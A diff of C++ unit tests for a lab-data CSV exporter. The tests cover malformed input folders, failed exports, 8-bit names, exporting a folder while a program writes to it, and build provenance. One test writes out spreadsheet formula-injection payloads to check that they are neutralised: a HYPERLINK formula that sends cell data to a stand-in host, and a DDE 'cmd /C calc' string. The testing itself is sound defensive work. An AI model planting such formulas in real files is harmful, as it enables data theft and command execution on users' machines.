@@ -1,16 +1,28 @@
 // wendrick-export over the data folders of two lab PCs: one with a run ledger
 // (a line from before the ledger began, a completed run, a run cut off by a
 // crash, a line of no run, a broken line, demographics and questionnaire
-// answers), one written before the ledger existed. The real program writes the CSVs; they are read back cell
-// by cell.
+// answers), one written before the ledger existed; folders that are not what
+// they should be; cells a spreadsheet would run as formulas; names in 8-bit
+// text; a folder a running wendrick4 appends to while it is exported; the
+// build named by every program and in every run. The real programs write
+// the files; they are read back cell by cell.
 #include <gtest/gtest.h>
 #include <sqlite3.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 
+#include <atomic>
+#include <cstdio>
 #include <cstdlib>
+#include <filesystem>
+#include <functional>
+#include <map>
+#include <thread>
 
+#include "core/BuildVersion.h"
 #include "recording/PeriodLog.h"
 #include "recording/RunLedger.h"
+#include "testsupport/ProgramUnderTest.h"
 #include "testsupport/ResultsDbTestSupport.h"
 #include "testsupport/TestFiles.h"
 #include "tools/export/Export.h"
@@ -83,8 +95,10 @@ RunLedgerLine End(RunLedgerLine l, std::uint64_t bytes, long periods, const std:
     return l;
 }
 
+// Runs the real wendrick-export; its exit status (124: it did not end within a minute).
 int RunExport(const std::string& args, const std::string& errFile) {
-    const std::string cmd = std::string(WENDRICK_BIN_DIR) + "/wendrick-export " + args + " 2>" + errFile;
+    const std::string cmd =
+        "timeout 60 " + std::string(WENDRICK_BIN_DIR) + "/wendrick-export " + args + " 2>" + errFile;
     const int status = std::system(cmd.c_str());
     return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
 }
@@ -176,7 +190,7 @@ TEST(Export, TwoPcsWithADuplicateSubjectACrashedRunAndAnOldFolder) {
     }
 
     const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
-    const Table expectedRuns = {
+    Table expectedRuns = {
         {"RunId",     "Derived",    "Folder",  "Program", "Host",     "Subject",       "Version",
          "StartDate", "StartTime",  "EndDate", "EndTime", "MaxTrial", "PeriodsPlayed", "Completed",
          "Ending",    "FinalTotal", "Payment", "Age",     "Gender",   "Major"},
@@ -245,6 +259,8 @@ TEST(Export, TwoPcsWithADuplicateSubjectACrashedRunAndAnOldFolder) {
          "",
          ""},
     };
+    // The build that wrote each run's start line (these ledgers name none).
+    for (std::size_t i = 0; i < expectedRuns.size(); ++i) expectedRuns[i].push_back(i == 0 ? "Build" : "");
     EXPECT_EQ(runs, expectedRuns);
 
     const Table answers = ParseCsv(ReadFile(out + "/questionnaire.csv"));
@@ -277,6 +293,436 @@ TEST(Export, CsvFieldsAndPayments) {
     const std::pair<std::string, std::string> payments[] = {{"5", "5.00"},      {"5.05", "5.05"}, {"5.345", "5.35"},
                                                             {"9.999", "10.00"}, {"", ""},         {"many", ""}};
     for (const auto& [in, want] : payments) EXPECT_EQ(PaymentInCents(in), want) << in;
+}
+
+}  // namespace
+
+namespace {
+
+// Runs the real program `command`; its standard output and exit status.
+std::pair<std::string, int> Output(const std::string& command) {
+    std::string out;
+    std::FILE* p = ::popen(("timeout 60 " + command).c_str(), "r");
+    if (!p) return {out, -1};
+    char buf[4096];
+    for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
+    const int status = ::pclose(p);
+    return {out, WIFEXITED(status) ? WEXITSTATUS(status) : -1};
+}
+
+// The folder of one PC with two completed runs of two periods each.
+void WriteTwoRuns(const std::string& pc, const std::string& first = "P01", const std::string& second = "P02") {
+    std::filesystem::create_directories(pc);
+    const RunLedger ledger(pc + "/Runs.txt");
+    std::string log = PeriodLogHeaderLine() + "\r\n";
+    for (const auto& [id, subject] : {std::pair<std::string, std::string>("r1", first), {"r2", second}}) {
+        const RunLedgerLine start = Start(id, subject, log.size());
+        ASSERT_EQ(ledger.Append(start), "");
+        log += DataLine(subject, "", 1, "5.05") + DataLine(subject, "", 2, "5.1");
+        ASSERT_EQ(ledger.Append(End(start, log.size(), 2, "5.1")), "");
+    }
+    WriteFile(pc + "/Data.txt", log);
+}
+
+std::string Replaced(std::string text, const std::string& from, const std::string& to) {
+    for (std::size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size())
+        text.replace(at, from.size(), to);
+    return text;
+}
+
+// Every case is judged by what the export does: its exit status, what it
+// says (naming the file and line), and the rows it writes.
+TEST(Export, FoldersThatAreNotWhatTheyShouldBe) {
+    struct Case {
+        const char* what;
+        std::function<void(const std::string& pc, const std::string& root)> make;
+        std::function<std::string(const std::string& pc, const std::string& root)> folders;
+        int exit;
+        std::function<std::vector<std::string>(const std::string& pc, const std::string& root)> says;
+        std::size_t periods, runs;
+        std::vector<std::string> subjects;  // of the runs, in order
+    };
+    const auto justPc = [](const std::string& pc, const std::string&) { return pc; };
+    const auto nothing = [](const std::string&, const std::string&) {};
+    const std::vector<std::string> p01p02 = {"P01", "P02"};
+    const Case cases[] = {
+        {"a subject named Subject", [](const std::string& pc, const std::string&) { WriteTwoRuns(pc, "Subject"); },
+         justPc, 0, [](const std::string&, const std::string&) { return std::vector<std::string>(); }, 4, 2,
+         std::vector<std::string>{"Subject", "P02"}},
+        {"a ledger emptied during the session",
+         [](const std::string& pc, const std::string&) {
+             const std::string text = ReadFile(pc + "/Runs.txt");
+             WriteFile(pc + "/Runs.txt", text.substr(text.find("\r\n") + 2));
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc + "/Runs.txt line 1: the header line is missing"};
+         },
+         4, 2, p01p02},
+        {"other text in the ledger",
+         [](const std::string& pc, const std::string&) {
+             const std::string text = ReadFile(pc + "/Runs.txt");
+             const std::size_t second = text.find("\r\n") + 2;
+             WriteFile(pc + "/Runs.txt", text.substr(0, second) + "notes: PC 1 restarted\r\n" + text.substr(second));
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc +
+                                             "/Runs.txt line 2: 1 columns, expected at least 22; line skipped"};
+         },
+         4, 2, p01p02},
+        {"Data.txt is a FIFO",
+         [](const std::string& pc, const std::string&) {
+             std::filesystem::remove(pc + "/Data.txt");
+             ASSERT_EQ(::mkfifo((pc + "/Data.txt").c_str(), 0600), 0);
+         },
+         justPc,
+         1,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"error: " + pc +
+                                             "/Data.txt: is a FIFO (named pipe), not a regular file; refused"};
+         },
+         0,
+         0,
+         {}},
+        {"Runs.txt is a FIFO",
+         [](const std::string& pc, const std::string&) {
+             std::filesystem::remove(pc + "/Runs.txt");
+             ASSERT_EQ(::mkfifo((pc + "/Runs.txt").c_str(), 0600), 0);
+         },
+         justPc,
+         1,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"error: " + pc + "/Runs.txt: is a FIFO (named pipe)"};
+         },
+         0,
+         0,
+         {}},
+        {"Runs.txt is a link to /dev/zero",
+         [](const std::string& pc, const std::string&) {
+             std::filesystem::remove(pc + "/Runs.txt");
+             std::filesystem::create_symlink("/dev/zero", pc + "/Runs.txt");
+         },
+         justPc,
+         1,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"error: " + pc + "/Runs.txt: is a character device"};
+         },
+         0,
+         0,
+         {}},
+        {"Data.txt is a folder",
+         [](const std::string& pc, const std::string&) {
+             std::filesystem::remove(pc + "/Data.txt");
+             std::filesystem::create_directory(pc + "/Data.txt");
+         },
+         justPc,
+         1,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"error: " + pc + "/Data.txt: is a folder, not a regular file; refused"};
+         },
+         0,
+         0,
+         {}},
+        {"a broken Lorvane.mdb",
+         [](const std::string& pc, const std::string&) {
+             WriteFile(pc + "/Lorvane.mdb", std::string(4096, 'J') + "not a database");
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc + "/Lorvane.mdb: file is not a database"};
+         },
+         4, 2, p01p02},
+        {"LF line ends (a converted copy)",
+         [](const std::string& pc, const std::string&) {
+             for (const char* f : {"/Data.txt", "/Runs.txt"})
+                 WriteFile(pc + f, Replaced(ReadFile(pc + f), "\r\n", "\n"));
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc + "/Data.txt: 5 lines end in LF alone"};
+         },
+         4, 2, p01p02},
+        {"CR line ends (a converted copy)",
+         [](const std::string& pc, const std::string&) {
+             for (const char* f : {"/Data.txt", "/Runs.txt"})
+                 WriteFile(pc + f, Replaced(ReadFile(pc + f), "\r\n", "\r"));
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc + "/Data.txt: 0 lines end in LF alone and 5 in CR alone"};
+         },
+         4, 2, p01p02},
+        {"Data.txt edited by hand",
+         [](const std::string& pc, const std::string&) {
+             WriteFile(pc + "/Data.txt", Replaced(ReadFile(pc + "/Data.txt"), "\t5.05\t", "\t5.0500\t"));
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc + "/Runs.txt: its byte counts do not fall on the lines"};
+         },
+         4, 2, p01p02},
+        {"a line of 3 MB without a line end, then more",
+         [](const std::string& pc, const std::string&) {
+             WriteFile(pc + "/Data.txt", ReadFile(pc + "/Data.txt") + std::string(3 << 20, 'x') + "\r\n");
+         },
+         justPc, 0,
+         [](const std::string& pc, const std::string&) {
+             return std::vector<std::string>{"warning: " + pc +
+                                             "/Data.txt line 6: longer than 1048576 bytes; line skipped"};
+         },
+         4, 2, p01p02},
+        {"the same folder by three paths", nothing,
+         [](const std::string& pc, const std::string& root) {
+             std::filesystem::create_directory_symlink(pc, root + "/link");
+             return pc + " " + pc + "/ " + root + "/link";
+         },
+         0,
+         [](const std::string& pc, const std::string& root) {
+             return std::vector<std::string>{"warning: " + pc + "/: the same folder as " + pc + "; read once",
+                                             "warning: " + root + "/link: the same folder as " + pc + "; read once"};
+         },
+         4, 2, p01p02},
+        {"a copy of the folder", nothing,
+         [](const std::string& pc, const std::string& root) {
+             std::filesystem::copy(pc, root + "/copy", std::filesystem::copy_options::recursive);
+             return pc + " " + root + "/copy";
+         },
+         0,
+         [](const std::string& pc, const std::string& root) {
+             return std::vector<std::string>{"warning: " + root + "/copy: holds the same runs as " + pc};
+         },
+         4, 2, p01p02},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        TempDir root;
+        const std::string pc = root.file("pc1"), out = root.file("out");
+        WriteTwoRuns(pc);
+        c.make(pc, root.path().string());
+        const std::string err = root.file("err.txt");
+        EXPECT_EQ(RunExport(c.folders(pc, root.path().string()) + " --out " + out, err), c.exit);
+        const std::string said = ReadFile(err);
+        for (const std::string& s : c.says(pc, root.path().string()))
+            EXPECT_NE(said.find(s), std::string::npos) << s << "\n" << said;
+        if (c.exit == 0) {
+            EXPECT_EQ(said.find("error:"), std::string::npos) << said;
+        }
+        const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
+        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
+        ASSERT_EQ(periods.size(), c.periods + 1) << said;
+        ASSERT_EQ(runs.size(), c.runs + 1) << said;
+        std::vector<std::string> subjects;
+        for (std::size_t i = 1; i < runs.size(); ++i) subjects.push_back(runs[i][5]);
+        EXPECT_EQ(subjects, c.subjects);
+        // Where the ledger still holds, every period is its run's.
+        if (said.find("cut from") == std::string::npos) {
+            for (std::size_t i = 1; i < periods.size(); ++i)
+                EXPECT_EQ(periods[i][2], periods[i][5] == runs[1][5] ? "r1" : "r2") << "row " << i;
+        }
+    }
+}
+
+TEST(Export, AFailedExportLeavesTheEarlierOneInPlace) {
+    TempDir root;
+    const std::string pc = root.file("pc1"), out = root.file("out");
+    WriteTwoRuns(pc);
+    ASSERT_EQ(RunExport(pc + " --out " + out, root.file("err.txt")), 0);
+    const std::string periods = ReadFile(out + "/periods.csv");
+    // More data, but runs.csv cannot be replaced: nothing changes.
+    WriteTwoRuns(root.file("pc2"));
+    std::filesystem::remove(out + "/runs.csv");
+    std::filesystem::create_directories(out + "/runs.csv/in-the-way");
+    EXPECT_EQ(RunExport(pc + " " + root.file("pc2") + " --out " + out, root.file("err.txt")), 1);
+    const std::string said = ReadFile(root.file("err.txt"));
+    EXPECT_NE(said.find("error: " + out + ": the CSV files could not be written"), std::string::npos) << said;
+    EXPECT_NE(said.find("nothing written to " + out), std::string::npos) << said;
+    EXPECT_EQ(ReadFile(out + "/periods.csv"), periods);
+    std::vector<std::string> left;
+    for (const auto& e : std::filesystem::directory_iterator(out)) left.push_back(e.path().filename().string());
+    std::sort(left.begin(), left.end());
+    EXPECT_EQ(left, (std::vector<std::string>{"periods.csv", "questionnaire.csv", "runs.csv"}));
+
+    // An output folder that cannot be one: said at once.
+    WriteFile(root.file("a-file"), "x");
+    EXPECT_EQ(RunExport(pc + " --out " + root.file("a-file"), root.file("err.txt")), 1);
+    EXPECT_NE(ReadFile(root.file("err.txt"))
+                  .find("error: " + root.file("a-file") + ": the CSV files cannot be written there"),
+              std::string::npos)
+        << ReadFile(root.file("err.txt"));
+}
+
+TEST(Export, CellsASpreadsheetWouldRunAsFormulasAreShownAsText) {
+    const std::pair<std::string, std::string> text[] = {
+        {"=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Pay\")", "'=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Pay\")"},
+        {"+1", "'+1"},
+        {"-2", "'-2"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "'\rx"},
+        {"P01", "P01"},
+        {"", ""},
+        {"a=b", "a=b"},
+    };
+    for (const auto& [in, want] : text) EXPECT_EQ(SpreadsheetSafe(in, CellKind::Text), want) << in;
+    const std::pair<std::string, std::string> numbers[] = {{"-0.5", "-0.5"},  {"+3", "+3"}, {"-1e-05", "-1e-05"},
+                                                           {"=1+1", "'=1+1"}, {"-", "'-"},  {"12", "12"}};
+    for (const auto& [in, want] : numbers) EXPECT_EQ(SpreadsheetSafe(in, CellKind::Number), want) << in;
+
+    TempDir root;
+    const std::string pc = root.file("pc1");
+    const std::string formula = "=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Pay\")";
+    WriteTwoRuns(pc, formula, "@SUM(A1)");
+    // A negative environment flow (EnvOutflow) is a number like any other.
+    WriteFile(pc + "/Data.txt", Replaced(ReadFile(pc + "/Data.txt"), "\t1\t0\t0\t0\t2\t", "\t1\t0\t0\t-1\t2\t"));
+    CreateResultsDb(pc + "/Lorvane.mdb");
+    Exec(pc + "/Lorvane.mdb",
+         "INSERT INTO datSubject VALUES ('@SUM(A1)','','continuous','-dash','=1+1',25,'2026-12-15','09:59:00');"
+         "INSERT INTO datQuestionnaire VALUES ('@SUM(A1)','',1,'+cmd|'' /C calc''!A0');");
+
+    for (const bool raw : {false, true}) {
+        SCOPED_TRACE(raw ? "--raw" : "safe");
+        const std::string out = root.file(raw ? "raw" : "safe");
+        ASSERT_EQ(RunExport(pc + " --out " + out + (raw ? " --raw" : ""), root.file("err.txt")), 0);
+        const std::string a = raw ? "" : "'";
+        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
+        ASSERT_EQ(runs.size(), 3u);
+        EXPECT_EQ(runs[1][5], a + formula);
+        EXPECT_EQ(runs[2][5], a + "@SUM(A1)");
+        EXPECT_EQ(runs[2][17], "25");         // Age
+        EXPECT_EQ(runs[2][18], a + "=1+1");   // Gender
+        EXPECT_EQ(runs[2][19], a + "-dash");  // Major
+        EXPECT_EQ(runs[2][15], "5.1");        // FinalTotal
+        const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
+        ASSERT_EQ(periods.size(), 5u);
+        EXPECT_EQ(periods[1][5], a + formula);
+        EXPECT_EQ(periods[1][16], "-1");  // EnvOutflow: untouched
+        const Table answers = ParseCsv(ReadFile(out + "/questionnaire.csv"));
+        ASSERT_EQ(answers.size(), 2u);
+        EXPECT_EQ(answers[1][2], a + "@SUM(A1)");
+        EXPECT_EQ(answers[1][5], a + "+cmd|' /C calc'!A0");
+    }
+}
+
+// Bytes of a name that are not UTF-8 are 8-bit text (Latin-1): two names
+// that differ in such a byte stay two names.
+TEST(Export, NamesIn8BitTextStayDistinct) {
+    TempDir root;
+    const std::string pc = root.file("pc1"), out = root.file("out");
+    WriteTwoRuns(pc, "Jos\xe9", "Jos\xe8");
+    ASSERT_EQ(RunExport(pc + " --out " + out, root.file("err.txt")), 0);
+    const std::string said = ReadFile(root.file("err.txt"));
+    EXPECT_EQ(said.find("is used by"), std::string::npos) << said;
+    const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
+    ASSERT_EQ(runs.size(), 3u);
+    EXPECT_EQ(runs[1][5], "Jos\xc3\xa9");
+    EXPECT_EQ(runs[2][5], "Jos\xc3\xa8");
+    const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
+    ASSERT_EQ(periods.size(), 5u);
+    EXPECT_EQ(periods[1][2], "r1");
+    EXPECT_EQ(periods[3][2], "r2");
+    EXPECT_EQ(periods[3][5], "Jos\xc3\xa8");
+}
+
+// One model run after another on a real wendrick4 while the folder is
+// exported again and again: every export is one consistent moment.
+TEST(Export, AFolderInUseIsExportedAsOneConsistentMoment) {
+    TempDir root;
+    const std::string pc = root.file("pc1");
+    std::filesystem::create_directories(pc);
+    constexpr int kPeriods = 12;
+    WriteFile(pc + "/Setup.txt", SetupText("MaxTrial = " + std::to_string(kPeriods) + "\r\n"));
+    ProgramUnderTest program("wendrick4", pc);
+    Client client = program.Connect();
+    std::atomic<bool> stop{false};
+    std::atomic<int> runsPlayed{0};
+    std::string clientFault;
+    std::thread player([&] {
+        for (int run = 1; !stop && clientFault.empty(); ++run) {
+            if (client.Exchange("ENTRY-ID m" + std::to_string(run) + " VERSION BATCH\n").rfind("STATE TIME 0", 0) != 0)
+                clientFault = "login " + std::to_string(run);
+            for (int t = 1; t <= kPeriods && clientFault.empty(); ++t) {
+                if (client.Exchange("DECISION UI 1 UO 0.5 EI 0.25 EO 0\n").rfind("STATE TIME", 0) != 0)
+                    clientFault = "decision " + std::to_string(t) + " of run " + std::to_string(run);
+                // Now and then a pause in the middle of a run, so that exports find one in progress.
+                if (t == kPeriods / 2 && run % 3 == 0) std::this_thread::sleep_for(std::chrono::milliseconds(30));
+            }
+            if (client.Exchange("SIMULATION RESET\n") != "SIMULATION_RESETED") clientFault = "reset";
+            ++runsPlayed;
+        }
+    });
+    int inProgressSeen = 0;
+    for (int i = 0; i < 12; ++i) {
+        SCOPED_TRACE("export " + std::to_string(i));
+        const std::string out = root.file("out" + std::to_string(i));
+        ASSERT_EQ(RunExport(pc + " --out " + out, root.file("err.txt")), 0);
+        const std::string said = ReadFile(root.file("err.txt"));
+        for (const char* never : {"holds", "no recorded run", "no end record", "do not fall", "error"})
+            EXPECT_EQ(said.find(never), std::string::npos) << said;
+        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
+        const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
+        std::map<std::string, std::vector<std::string>> trials;
+        for (std::size_t r = 1; r < periods.size(); ++r) {
+            EXPECT_NE(periods[r][2], "") << "period row " << r << " of no run";
+            trials[periods[r][2]].push_back(periods[r][7]);
+        }
+        for (std::size_t r = 1; r < runs.size(); ++r) {
+            const std::vector<std::string>& row = runs[r];
+            const std::vector<std::string>& t = trials[row[0]];
+            for (std::size_t k = 0; k < t.size(); ++k) EXPECT_EQ(t[k], std::to_string(k + 1)) << row[0];
+            EXPECT_EQ(row[12], std::to_string(t.size()));
+            if (row[14] == "in-progress") {
+                ++inProgressSeen;
+                EXPECT_EQ(r, runs.size() - 1) << "only the last run can be in progress";
+                EXPECT_EQ(row[13], "no");
+            } else {
+                EXPECT_EQ(row[14], "completed") << row[0];
+                EXPECT_EQ(row[12], std::to_string(kPeriods)) << "a completed run with all its periods";
+            }
+        }
+        std::this_thread::sleep_for(std::chrono::milliseconds(20));
+    }
+    stop = true;
+    player.join();
+    EXPECT_EQ(clientFault, "");
+    EXPECT_GT(runsPlayed.load(), 2);
+    std::printf("[   INFO   ] %d runs played, %d exports found a run in progress\n", runsPlayed.load(), inProgressSeen);
+}
+
+TEST(Provenance, EveryProgramNamesItsBuildAndEveryRunRecordsIt) {
+    const std::string build = BuildDescription();
+    EXPECT_EQ(build.rfind(std::string(ProjectVersion()), 0), 0u);
+    for (const char* name : {"wendrick3", "wendrick4", "plotrun", "wendrick-export"}) {
+        const auto [out, status] = Output(std::string(WENDRICK_BIN_DIR) + "/" + name + " --version");
+        EXPECT_EQ(status, 0) << name;
+        EXPECT_EQ(out, std::string(name) + " " + build + "\n");
+    }
+
+    TempDir root;
+    const std::string pc = root.file("pc1");
+    std::filesystem::create_directories(pc);
+    WriteFile(pc + "/Setup.txt", SetupText("MaxTrial = 2\r\n"));
+    {
+        ProgramUnderTest program("wendrick4", pc);
+        Client client = program.Connect();
+        ASSERT_EQ(client.Exchange("ENTRY-ID m01 VERSION BATCH\n").rfind("STATE TIME 0", 0), 0u);
+        for (int t = 1; t <= 2; ++t)
+            ASSERT_EQ(client.Exchange("DECISION UI 1 UO 0 EI 0 EO 0\n").rfind("STATE TIME", 0), 0u);
+        client.Send("QUIT\n");
+        EXPECT_EQ(program.WaitForExit(), 0);
+    }
+    std::ifstream in(pc + "/Runs.txt", std::ios::binary);
+    const LedgerContents ledger = ReadRunLedger(in, "Runs.txt");
+    ASSERT_EQ(ledger.entries.size(), 2u);
+    EXPECT_EQ(ledger.entries[0].line.build, build);
+    EXPECT_EQ(ReadFile(pc + "/Runs.txt").rfind(RunLedgerHeaderLine() + "\r\n", 0), 0u);
+    EXPECT_NE(RunLedgerHeaderLine().find("\tEnding\tBuild"), std::string::npos);
+
+    ASSERT_EQ(RunExport(pc + " --out " + root.file("out"), root.file("err.txt")), 0);
+    const Table runs = ParseCsv(ReadFile(root.file("out/runs.csv")));
+    ASSERT_EQ(runs.size(), 2u);
+    EXPECT_EQ(runs[0].back(), "Build");
+    EXPECT_EQ(runs[1].back(), build);
 }
 
 }  // namespace
